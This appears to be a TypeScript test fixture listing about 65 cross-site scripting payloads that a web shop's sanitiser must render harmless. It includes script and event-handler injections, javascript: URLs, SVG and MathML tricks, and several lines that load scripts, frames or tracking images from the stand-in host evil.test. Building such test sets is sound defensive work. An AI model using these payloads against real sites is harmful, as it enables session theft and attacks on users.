// Hostile markup for every text the shop or another shopper supplies. A payload that
// runs calls `__xss(n)` (or opens a dialog); one that reaches out asks evil.test. The
// shop and the client must show each as text or as harmless markup.

/** The host no page of the shop may ever ask. */
export const OUTSIDE_HOST = 'evil.test'

const OUT = `http://${OUTSIDE_HOST}`

export const XSS_PAYLOADS: readonly string[] = [
  // Script elements, plain and disguised.
  '<script>__xss(1)</script>',
  `<SCRIPT SRC=${OUT}/x.js></SCRIPT>`,
  '<scr<script>ipt>__xss(3)</scr</script>ipt>',
  '<script\x20type="text/javascript">__xss(4)</script>',
  '<script>alert(5)</script>',
  // Event attributes.
  '<img src=x onerror=__xss(6)>',
  '<img src="x" onerror="alert(7)">',
  '<svg onload=__xss(8)>',
  '<body onload=__xss(9)>',
  '<input autofocus onfocus=__xss(10)>',
  '<details open ontoggle=__xss(11)>x</details>',
  '<marquee onstart=__xss(12)>x</marquee>',
  '<video><source onerror="__xss(13)"></video>',
  '<audio src=x onerror=__xss(14)>',
  '<div onmouseover="__xss(15)" style="position:fixed;inset:0">x</div>',
  '<isindex type=image src=1 onerror=__xss(16)>',
  '<img src=x:x onerror=__xss(17) id=__proto__>',
  // javascript: and data: addresses.
  '<a href="javascript:__xss(18)">点我</a>',
  '<a href="JaVaScRiPt:__xss(19)">x</a>',
  '<a href="&#106;avascript:__xss(20)">x</a>',
  '<a href="java&#x09;script:__xss(21)">x</a>',
  '<a href=" javascript:__xss(22)">x</a>',
  '<iframe src="javascript:__xss(23)"></iframe>',
  '<form action="javascript:__xss(24)"><button>x</button></form>',
  '<button formaction="javascript:__xss(25)">x</button>',
  '<object data="javascript:__xss(26)"></object>',
  '<embed src="javascript:__xss(27)">',
  '<a href="data:text/html,<script>__xss(28)</script>">x</a>',
  '<img src="data:image/svg+xml,<svg onload=__xss(29)>">',
  'javascript:__xss(30)',
  '<meta http-equiv="refresh" content="0;url=javascript:__xss(31)">',
  // SVG and MathML tricks.
  '<svg><script>__xss(32)</script></svg>',
  '<svg><a xlink:href="javascript:__xss(33)"><text x="10" y="20">x</text></a></svg>',
  '<svg><animate onbegin=__xss(34) attributeName=x dur=1s>',
  '<svg><set attributeName="onmouseover" to="__xss(35)"/></svg>',
  '<svg><foreignObject><img src=x onerror=__xss(36)></foreignObject></svg>',
  '<svg><style><img src=x onerror=__xss(37)></style></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=__xss(38)>',
  '<math href="javascript:__xss(39)">x</math>',
  // srcdoc, frames and base.
  '<iframe srcdoc="<script>parent.__xss(40)</script>"></iframe>',
  `<iframe src="${OUT}/frame.html"></iframe>`,
  `<base href="${OUT}/">`,
  // Style, expression and outside pictures.
  '<div style="width:expression(__xss(43))">x</div>',
  `<div style="background:url(${OUT}/bg.png)">x</div>`,
  `<style>@import '${OUT}/x.css';</style>`,
  `<link rel=stylesheet href=${OUT}/x.css>`,
  `<img src="${OUT}/pixel.png">`,
  `<img srcset="${OUT}/a.png 1x">`,
  `<picture><source srcset="${OUT}/b.png"><img alt=""></picture>`,
  // Entity-encoded variants: they must stay text.
  '&lt;script&gt;__xss(50)&lt;/script&gt;',
  '&#60;img src=x onerror=__xss(51)&#62;',
  '<img src=x onerror="&#95;&#95;xss(52)">',
  '<img src=x onerror=\\u005f_xss(53)>',
  // Broken markup and breaking out of attributes, titles and text areas.
  '<img src=x onerror=__xss(54)//',
  '<<img src=x onerror=__xss(55)>>',
  '"><script>__xss(56)</script>',
  "'><img src=x onerror=__xss(57)>",
  '</textarea><script>__xss(58)</script>',
  '</title><script>__xss(59)</script>',
  '<!--<img src="--><img src=x onerror=__xss(60)//">',
  '<noscript><p title="</noscript><img src=x onerror=__xss(61)>">',
  '<template><img src=x onerror=__xss(62)></template>',
  // Template injection: only dangerous if text were compiled as a template.
  "{{constructor.constructor('__xss(63)')()}}",
  '${__xss(64)}',
  '<form id=__xss name=__xss><input name=attributes></form>',
]
